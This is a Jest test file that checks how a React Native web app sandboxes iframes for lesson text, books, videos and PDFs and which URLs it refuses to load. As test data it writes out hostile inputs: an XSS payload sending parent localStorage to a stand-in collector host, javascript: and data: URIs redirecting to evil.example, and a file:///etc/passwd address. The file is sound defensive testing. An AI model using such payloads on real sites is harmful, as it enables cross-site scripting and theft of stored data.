import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import type { ReactElement } from 'react';
import { Text } from 'react-native';

import { BookDocument } from '@/components/books/book-views';
import { FullScreenVideo } from '@/components/course/full-screen-video';
import { TextPanel } from '@/components/course/text-panel';
import { VideoBlock } from '@/components/course/video-block';
import { AppWebView } from '@/platform/web-view.web';
import { settings } from '@/settings';
import type { SafeAreaDouble } from '@/test-support/safe-area-double';

jest.mock('react-native-safe-area-context', () =>
  jest.requireActual<SafeAreaDouble>('@/test-support/safe-area-double').safeArea(),
);

type FrameProps = {
  sandbox?: string;
  srcDoc?: string;
  src?: string;
  allow?: string;
  allowFullScreen: boolean;
  title?: string;
};

// The whole document, not the render's container: a modal (the full-screen video) is drawn in a
// portal at the end of the page.
function frameNodes(): HTMLIFrameElement[] {
  return Array.from(document.querySelectorAll('iframe'));
}

function propsOf(frame: HTMLIFrameElement): FrameProps {
  const attribute = (name: string) => frame.getAttribute(name) ?? undefined;
  return {
    sandbox: attribute('sandbox'),
    srcDoc: attribute('srcdoc'),
    src: attribute('src'),
    allow: attribute('allow'),
    allowFullScreen: frame.hasAttribute('allowfullscreen'),
    title: attribute('title'),
  };
}

function onlyFrame(): FrameProps {
  const [first, ...others] = frameNodes();
  expect(first).toBeDefined();
  expect(others).toHaveLength(0);
  return first ? propsOf(first) : { allowFullScreen: false };
}

/**
 * The inline handler would need both script rights and the app's origin to read the parent's
 * storage. It is never executed here; it stands for content that the frame has to contain.
 */
const hostile = '<p>Read me</p><img src=x onerror="fetch(\'https://collector.example/?t=\'+parent.localStorage.length)">';
const noop = () => undefined;

describe('generated documents on the web', () => {
  test.each<[string, ReactElement, { sandbox: string; fullScreen: boolean }]>([
    ['a lesson text', <TextPanel key="t" html={hostile} height={300} label="Lesson text" />, { sandbox: '', fullScreen: false }],
    ['a book', <BookDocument key="b" html={hostile} label="Book" />, { sandbox: '', fullScreen: false }],
    [
      'the inline video page',
      <VideoBlock key="v" html="<p>player</p>" tablet={false} failed={false} onFailure={noop} onExpand={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
    [
      'the full-screen video page',
      <FullScreenVideo key="f" html="<p>player</p>" title="Lesson" landscape={false} onClose={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
  ])('%s is framed in its own sandbox, never with the app origin', (_name, element, expected) => {
    render(element);
    const frame = onlyFrame();
    expect(frame.sandbox).toBe(expected.sandbox);
    // A srcDoc frame given allow-same-origin takes the origin of the page around it. Together with
    // allow-scripts, that would let the document reach into the app.
    expect(String(frame.sandbox)).not.toMatch(/allow-same-origin|allow-popups|allow-top-navigation|allow-forms/);
    expect(typeof frame.srcDoc).toBe('string');
    expect(frame.src).toBeUndefined();
    // Comparing with true first makes false and a missing attribute count alike.
    expect(frame.allowFullScreen === true).toBe(expected.fullScreen);
    // The allow attribute must be present exactly when full screen is: a lesson text expects
    // undefined, a video page expects some value.
    expect(frame.allow === undefined).toBe(!expected.fullScreen);
    expect(frame.title).toEqual(expect.any(String));
  });

  test('a change of script rights gives a fresh frame, since a sandbox only applies on load', () => {
    const view = (scripts: boolean) => <AppWebView source={{ html: '<p>x</p>' }} javaScriptEnabled={scripts} />;
    const { rerender } = render(view(false));
    const [before] = frameNodes();
    rerender(view(true));
    const [after] = frameNodes();
    expect(after).toBeDefined();
    expect(after).not.toBe(before);
    expect(after?.getAttribute('sandbox')).toBe('allow-scripts');
  });

  test('a scripts setting that is not true counts as off', () => {
    // javaScriptEnabled is left out on purpose, and the cast gets that past the prop types.
    const props = { source: { html: '<p>x</p>' } } as unknown as Parameters<typeof AppWebView>[0];
    render(<AppWebView {...props} />);
    expect(onlyFrame().sandbox).toBe('');
  });
});

const SITE_PDF = `${settings.SITE_ORIGIN}/media/pdf/vessar-path-workbook.pdf`;
const site = new URL(settings.SITE_ORIGIN);
const OTHER_PORT_PDF = `${site.protocol}//${site.hostname}:${Number(site.port || 443) + 1}/media/pdf/vessar-path-workbook.pdf`;

describe('pages at an address on the web', () => {
  test.each<[string, boolean, string]>([
    ['may run scripts keeps its own origin, its scripts and forms', true, 'allow-scripts allow-same-origin allow-forms'],
    ['is shown with scripts off keeps its origin and forms, but not its scripts', false, 'allow-same-origin allow-forms'],
  ])('a page that %s, in a sandbox that keeps it inside its frame', (_name, scripts, sandbox) => {
    render(<AppWebView source={{ uri: 'https://school.example/shop/' }} javaScriptEnabled={scripts} accessibilityLabel="Shop" />);
    const frame = onlyFrame();
    expect(frame.src).toBe('https://school.example/shop/');
    expect(frame.sandbox).toBe(sandbox);
    expect(String(frame.sandbox)).not.toMatch(/allow-top-navigation|allow-popups/);
    expect(frame.allowFullScreen).toBe(true);
    expect(frame.title).toBe('Shop');
  });

  test.each([
    ['a secure page', 'https://pay.example/checkout/1?step=2#card'],
    ['a plain page', 'http://127.0.0.1:8787/shop/'],
    ['the empty page', 'about:blank'],
  ])('%s loads at its address as given', (_label, uri) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled />);
    expect(onlyFrame().src).toBe(uri);
  });

  test.each([
    ['a script', 'javascript:parent.location="https://evil.example/?"+parent.localStorage.length'],
    ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
    ['a script that names the site as its host', 'javascript://school.example/%0aalert(1)'],
    ['a data document', 'data:text/html,<script>top.location="https://evil.example/"</script>'],
    ['a local file', 'file:///etc/passwd'],
    ['a blob', 'blob:https://school.example/1e67-44c9'],
    ['an Android intent', 'intent://school.example/#Intent;scheme=https;end'],
    ['no address at all', 'not a url'],
  ])('%s shows the empty page instead', (_label, uri) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled />);
    expect(onlyFrame().src).toBe('about:blank');
  });

  test.each([
    ['a page', 'https://school.example/shop/', false],
    ['the empty page', 'about:blank', true],
    ['an address that can never load', 'javascript:alert(1)', true],
  ])('%s: the loader shows only while something can still load', (_label, uri, reportedAtOnce) => {
    const loaded = jest.fn();
    render(
      <AppWebView
        source={{ uri }}
        javaScriptEnabled
        startInLoadingState
        renderLoading={() => <Text>Loading the page</Text>}
        onLoadEnd={loaded}
      />,
    );
    expect(screen.queryByText('Loading the page') === null).toBe(reportedAtOnce);
    expect(loaded).toHaveBeenCalledTimes(reportedAtOnce ? 1 : 0);
  });
});

describe('a PDF shown directly on the web', () => {
  const presetFetch = globalThis.fetch;
  const { createObjectURL, revokeObjectURL } = URL;
  let asked: string[] = [];
  let made: Blob[] = [];

  beforeEach(() => {
    asked = [];
    made = [];
    URL.createObjectURL = (blob: Blob) => {
      made.push(blob);
      return `blob:app/${made.length}`;
    };
    URL.revokeObjectURL = () => undefined;
  });
  afterEach(() => {
    // The frames go first: their copies are given back as they go.
    cleanup();
    globalThis.fetch = presetFetch;
    URL.createObjectURL = createObjectURL;
    URL.revokeObjectURL = revokeObjectURL;
  });

  /**
   * The school answers every request with this body and type. The DOM has no fetch of its own, so
   * the answer is the few members the reader reads.
   */
  function schoolAnswers(body: string, type: string, status = 200): void {
    globalThis.fetch = (async (input: string | URL | Request, init?: RequestInit) => {
      asked.push(String(input));
      const sent = Object.keys((init?.headers ?? {}) as Record<string, string>).map((name) => name.toLowerCase());
      expect(sent).not.toContain('authorization');
      return {
        ok: status >= 200 && status <= 299,
        status,
        url: String(input),
        headers: { get: (name: string) => (name.toLowerCase() === 'content-type' ? type : null) },
        arrayBuffer: async () => Uint8Array.from(body, (char) => char.charCodeAt(0)).buffer,
      } as unknown as Response;
    }) as typeof fetch;
  }

  const view = (uri: string) => <AppWebView source={{ uri }} javaScriptEnabled pdfFile accessibilityLabel="Notes" />;

  test("a PDF of the school's site is framed from the app's checked copy, without a sandbox", async () => {
    schoolAnswers('%PDF-1.4 the notes', 'application/pdf');
    render(view(SITE_PDF));
    await waitFor(() => expect(frameNodes()).toHaveLength(1));
    const frame = onlyFrame();
    expect(asked).toEqual([SITE_PDF]);
    expect(frame.src).toBe('blob:app/1');
    expect(frame.sandbox).toBeUndefined();
    expect(made.map((blob) => blob.type)).toEqual(['application/pdf']);

    // Sent anywhere after the PDF loaded (a link in it), the frame is replaced by a fresh one on the PDF.
    const [first] = frameNodes();
    act(() => void fireEvent.load(frameNodes()[0]!));
    expect(frameNodes()[0]).toBe(first);
    act(() => void fireEvent.load(frameNodes()[0]!));
    const [fresh] = frameNodes();
    expect(fresh).not.toBe(first);
    expect(fresh?.getAttribute('src')).toBe('blob:app/1');
    expect(fresh?.getAttribute('sandbox') ?? undefined).toBeUndefined();
  });

  test.each([
    ['an HTML page of the site', 'text/html; charset=utf-8', '<!DOCTYPE html><script>parent.localStorage</script>', 200],
    ['an upload named ".pdf" that answers with a page', 'text/html', '<html><script>top.location="x"</script>', 200],
    ['a page typed as a PDF', 'application/pdf', '<html><script>alert(1)</script>', 200],
    ['a PDF answered with a failure', 'application/pdf', '%PDF-1.4', 404],
  ])('%s is framed at its address in the strict sandbox', async (_label, type, body, status) => {
    schoolAnswers(body, type, status);
    render(view(SITE_PDF));
    await waitFor(() => expect(frameNodes()).toHaveLength(1));
    const frame = onlyFrame();
    expect(frame.src).toBe(SITE_PDF);
    expect(frame.sandbox).toBe('');
    expect(made).toEqual([]);
  });

  test.each([
    ['another site', 'https://evil.example/notes.pdf'],
    ["the site's host on another port", OTHER_PORT_PDF],
  ])('a PDF of %s is never fetched nor framed with rights', (_label, uri) => {
    schoolAnswers('%PDF-1.4', 'application/pdf');
    render(view(uri));
    expect(onlyFrame().sandbox).toBe('');
    expect(asked).toEqual([]);
  });

  test('a fetch that fails frames the address in the strict sandbox', async () => {
    globalThis.fetch = (() => Promise.reject(new TypeError('Network request failed'))) as typeof fetch;
    render(view(SITE_PDF));
    await waitFor(() => expect(frameNodes()).toHaveLength(1));
    expect(onlyFrame().sandbox).toBe('');
  });
});

describe('what the app changes in a frame adds nothing to the browser history', () => {
  type Source = { uri: string } | { html: string; baseUrl?: string };

  test.each<[string, Source, Source]>([
    [
      'a document built again (a new text size)',
      { html: '<p style="font-size:1em">x</p>' },
      { html: '<p style="font-size:1.08em">x</p>' },
    ],
    ['another address (a reader switched to the PDF itself)', { uri: 'https://viewer.example/gview?url=a' }, { uri: SITE_PDF }],
  ])('%s replaces the frame instead of sending it on', (_label, first, second) => {
    const view = (source: Source) => <AppWebView source={source} javaScriptEnabled />;
    const { rerender } = render(view(first));
    const [before] = frameNodes();
    rerender(view(second));
    const [after] = frameNodes();
    expect(frameNodes()).toHaveLength(1);
    expect(after).not.toBe(before);
    rerender(view({ ...second }));
    // The same page given again is no change: the frame stays, and so does the page in it.
    expect(frameNodes()[0]).toBe(after);
  });
});
